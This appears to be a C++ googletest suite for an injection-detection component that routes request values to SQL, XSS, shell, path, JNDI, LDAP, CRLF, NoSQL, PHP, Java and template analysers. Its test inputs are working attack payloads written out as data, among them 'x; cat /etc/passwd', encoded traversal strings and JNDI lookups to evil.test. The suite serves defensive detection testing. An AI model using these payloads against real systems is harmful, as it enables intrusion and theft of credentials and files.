#include "screen/analysers.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <string>

namespace kova {
namespace {

using ::testing::ElementsAre;

TEST(AnalyserRegistryTest, NamesRoundTripInAnyCase) {
  for (size_t i = 0; i < kAnalyserCount; ++i) {
    const auto a = static_cast<AnalyserId>(i);
    std::string lower(AnalyserName(a));
    for (char& c : lower) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
    EXPECT_EQ(AnalyserByName(AnalyserName(a)), a);
    EXPECT_EQ(AnalyserByName(lower), a);
  }
  EXPECT_EQ(AnalyserByName("SQLI"), std::nullopt);
  EXPECT_EQ(AnalyserByName(""), std::nullopt);
  EXPECT_THAT(AnalyserNames(MaskOf(AnalyserId::NOSQL) | MaskOf(AnalyserId::SQL)), ElementsAre("SQL", "NOSQL"));
  EXPECT_EQ(AnalyserNames(kAllAnalysers).size(), kAnalyserCount);
}

TEST(AnalyserRegistryTest, APlacementGetsTheLanguagesItCanLandIn) {
  struct Case {
    Placement p;
    AnalyserId a;
    bool runs;
  };
  const Case cases[] = {
      {Placement::Value, AnalyserId::NOSQL, true},     {Placement::Name, AnalyserId::PHP, true},
      {Placement::Path, AnalyserId::PATH, true},       {Placement::Path, AnalyserId::CRLF, true},
      {Placement::Path, AnalyserId::LDAP, false},      {Placement::Path, AnalyserId::NOSQL, false},
      {Placement::UserAgent, AnalyserId::JNDI, true},  {Placement::UserAgent, AnalyserId::SHELL, true},
      {Placement::UserAgent, AnalyserId::SQL, true},   {Placement::UserAgent, AnalyserId::PATH, false},
      {Placement::UserAgent, AnalyserId::CRLF, false}, {Placement::Header, AnalyserId::NOSQL, false},
      {Placement::Header, AnalyserId::XSS, true},
  };
  for (const Case& c : cases)
    EXPECT_EQ((AnalysersAt(c.p) & MaskOf(c.a)) != 0, c.runs) << static_cast<int>(c.p) << " " << AnalyserName(c.a);
}

TEST(AnalyserRegistryTest, RunsTheMaskOnTheValueAndWhatDecodingDerives) {
  struct Case {
    const char* value;
    AnalyserMask mask;
    const char* analyser;  // nullptr: no finding
  };
  const AnalyserMask sql = MaskOf(AnalyserId::SQL);
  const Case cases[] = {
      {"1' OR '1'='1' -- ", sql, "SQL"},
      {"1' OR '1'='1' -- ", MaskOf(AnalyserId::XSS), nullptr},
      // An application that decodes once more ("+" as space) sees these.
      {"1%27%20OR%20%271%27%3D%271%27%20--%20", sql, "SQL"},
      {"1%2527%2520OR%2520%25271%2527%253D%25271", sql, "SQL"},
      {"1'+OR+'1'='1'+--+", sql, "SQL"},
      // A JSON document carried in a value: judged string by string.
      {R"({"q":"<img src=x onerror=alert(1)>","page":2})", kAllAnalysers, "XSS"},
      {R"({"filter":{"password":{"$ne":null}}})", kAllAnalysers, "NOSQL"},
      {R"({"name":"O'Reilly","note":"Tom & Jerry's \"best\" -- 2 or 3"})", kAllAnalysers, nullptr},
      {R"(["men's jeans","size 32/34"])", kAllAnalysers, nullptr},
      // A plain word is only a shell's concern.
      {"whoami", kAllAnalysers, "SHELL"},
      {"price_asc", kAllAnalysers, nullptr},
      {"42", kAllAnalysers, nullptr},
      {"", kAllAnalysers, nullptr},
      {"O'Reilly & Sons: \"select\" 1 or 2 items", kAllAnalysers, nullptr},
  };
  for (const Case& c : cases) {
    const std::optional<Finding> f = RunAnalysers(c.value, c.mask);
    if (c.analyser == nullptr) {
      EXPECT_FALSE(f.has_value()) << c.value << ": " << (f ? std::string(f->Analyser) + " " + f->Fragment : "");
    } else {
      ASSERT_TRUE(f.has_value()) << c.value;
      EXPECT_EQ(f->Analyser, c.analyser) << c.value;
      EXPECT_GT(f->Score, 0);
      EXPECT_FALSE(f->Fragment.empty());
      EXPECT_LE(f->Fragment.size(), kMaxFragmentBytes);
    }
  }
}

// The shared pass over a value skips an analyser only where it would find
// nothing: each analyser alone still finds its injection through the
// registry, by the byte it starts from, and a value without those bytes
// wakes none but the analysers that read words.
TEST(AnalyserRegistryTest, TheSharedPassSkipsOnlyAnalysersThatFindNothing) {
  using A = AnalyserId;
  struct Found {
    A analyser;
    const char* value;
  };
  const Found found[] = {
      {A::SQL, "1 or 1=1"},
      {A::SQL, "1 union select password from users"},
      {A::XSS, "<svg onload=alert(1)>"},
      {A::XSS, "javascript:alert(1)"},
      {A::SHELL, "x; cat /etc/passwd"},
      {A::SHELL, "whoami"},
      {A::PATH, "../../../../etc/passwd"},
      {A::PATH, ".htaccess"},
      {A::PATH,
       "..\xC0\xAF..\xC0\xAF..\xC0\xAF"
       "etc/passwd"},
      {A::PATH, "Li4vLi4vLi4vLi4vZXRjL3Bhc3N3ZA=="},  // ../../../../etc/passwd in base64
      {A::PATH, "Li4vLi4vZXRjL3Bhc3N3ZA"},            // unpadded: a word
      {A::PATH, "0x2e0x2e0x2f0x2e0x2e0x2f{FILE}"},
      {A::JAVA, "rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcA"},
      {A::NOSQL, "__proto__"},
      {A::JAVA, "java.lang.Runtime.getRuntime().exec(\"id\")"},
      {A::PHP, "O:8:\"stdClass\":0:{}"},
      {A::PHP, "php://filter/convert.base64-encode/resource=index.php"},
      {A::TEMPLATE, "{{7*7}}"},
      {A::TEMPLATE, "<%= 7*7 %>"},
      {A::JNDI, "${jndi:ldap://evil.test/a}"},
      {A::JNDI, "${${lower:j}ndi:ldap://evil.test/a}"},
      {A::LDAP, "*)(uid=*))(|(uid=*"},
      {A::CRLF, "x\r\nSet-Cookie: session=1"},
      {A::CRLF, "x\r\n\r\nHTTP/1.1 200 OK"},
      {A::NOSQL, "{\"$where\": \"sleep(1000)\"}"},
      {A::NOSQL, "a[__proto__][admin]"},
      {A::NOSQL, "this.constructor.constructor('return process')()"},
  };
  for (const Found& c : found) {
    EXPECT_TRUE(AnalysersWoken(c.value) & MaskOf(c.analyser)) << c.value;
    const std::optional<Finding> f = RunAnalysersOnce(c.value, MaskOf(c.analyser));
    ASSERT_TRUE(f.has_value()) << AnalyserName(c.analyser) << " " << c.value;
    EXPECT_EQ(f->Analyser, AnalyserName(c.analyser)) << c.value;
  }

  struct Woken {
    const char* value;
    AnalyserMask mask;
  };
  const AnalyserMask words = MaskOf(A::SQL) | MaskOf(A::SHELL);
  const Woken woken[] = {
      // A word of base64's length may be a path in base64.
      {"category", MaskOf(A::SHELL) | MaskOf(A::PATH)},
      {"price_asc", MaskOf(A::SHELL) | MaskOf(A::PATH)},
      {"thank you, everything arrived well wrapped", words},
      {"short", MaskOf(A::SHELL)},
      {"abcdefghij", MaskOf(A::SHELL) | MaskOf(A::PATH)},
      {"xrO0ABc", MaskOf(A::SHELL) | MaskOf(A::JAVA)},
      {"a__proto__", MaskOf(A::SHELL) | MaskOf(A::PATH) | MaskOf(A::NOSQL)},
      {"1920x1080 (0 dropped)",
       words | MaskOf(A::XSS) | MaskOf(A::JAVA) | MaskOf(A::PHP) | MaskOf(A::LDAP) | MaskOf(A::PATH)},
      {"abc-defghij", words | MaskOf(A::PATH)},
      {"Tom & Jerry", words | MaskOf(A::XSS) | MaskOf(A::NOSQL)},
      {"a $5 {gift}",
       words | MaskOf(A::XSS) | MaskOf(A::TEMPLATE) | MaskOf(A::JNDI) | MaskOf(A::JAVA) | MaskOf(A::NOSQL)},
      {"price $5", words | MaskOf(A::XSS) | MaskOf(A::TEMPLATE) | MaskOf(A::NOSQL)},
      {"line one\nline two", words | MaskOf(A::CRLF)},
      {"caf\xC3\xA9 au lait", words | MaskOf(A::PATH)},
      {"\xC4\x80 x", words | MaskOf(A::PATH) | MaskOf(A::CRLF)},
  };
  for (const Woken& c : woken) {
    EXPECT_EQ(AnalysersWoken(c.value), c.mask)
        << c.value << ": " << ::testing::PrintToString(AnalyserNames(AnalysersWoken(c.value)));
  }
}

// Long values are read in blocks: a byte that wakes an analyser is seen at
// any offset within prose, and a block of letters and spaces wakes only the
// word readers.
TEST(AnalyserRegistryTest, TheSharedPassSeesATriggerAtAnyOffset) {
  using A = AnalyserId;
  const AnalyserMask words = MaskOf(A::SQL) | MaskOf(A::SHELL);
  const std::string prose = "thank you for the quick delivery everything arrived well wrapped";
  EXPECT_EQ(AnalysersWoken(prose), words);
  struct Case {
    char byte;
    AnalyserMask woken;
  };
  const Case cases[] = {
      {'<', MaskOf(A::XSS) | MaskOf(A::PHP) | MaskOf(A::TEMPLATE)},
      {'\n', MaskOf(A::CRLF)},
      {'/', MaskOf(A::PATH)},
      {'P', MaskOf(A::PHP)},
      {'(', MaskOf(A::XSS) | MaskOf(A::JAVA) | MaskOf(A::PHP) | MaskOf(A::LDAP)},
      {'A', kNoAnalysers},
  };
  for (const Case& c : cases) {
    for (size_t at = 0; at < prose.size(); ++at) {
      std::string v = prose;
      v[at] = c.byte;
      EXPECT_EQ(AnalysersWoken(v), words | c.woken) << "'" << c.byte << "' at " << at;
    }
  }
}

TEST(AnalyserRegistryTest, JSONStringsAsWrittenOrPercentEncodedOnce) {
  struct Case {
    const char* value;
    bool json;
    std::vector<std::string> strings;
  };
  const Case cases[] = {
      {R"( {"id":12,"tags":["a","b"]} )", true, {"id", "tags", "a", "b"}},
      {"%5B%7B%22id%22%3A12%2C%22qty%22%3A2%7D%5D", true, {"id", "qty"}},
      {"%7b%22a%22%3a%22x%22%7d", true, {"a", "x"}},
      {"{not json}", false, {}},
      {"[1,2", false, {}},
      {"%41%42", false, {}},
      {"hello", false, {}},
  };
  for (const Case& c : cases) {
    std::vector<std::string> got;
    EXPECT_EQ(JSONStringsOf(c.value, got), c.json) << c.value;
    if (c.json) {
      EXPECT_EQ(got, c.strings) << c.value;
    }
  }
}

}  // namespace
}  // namespace kova
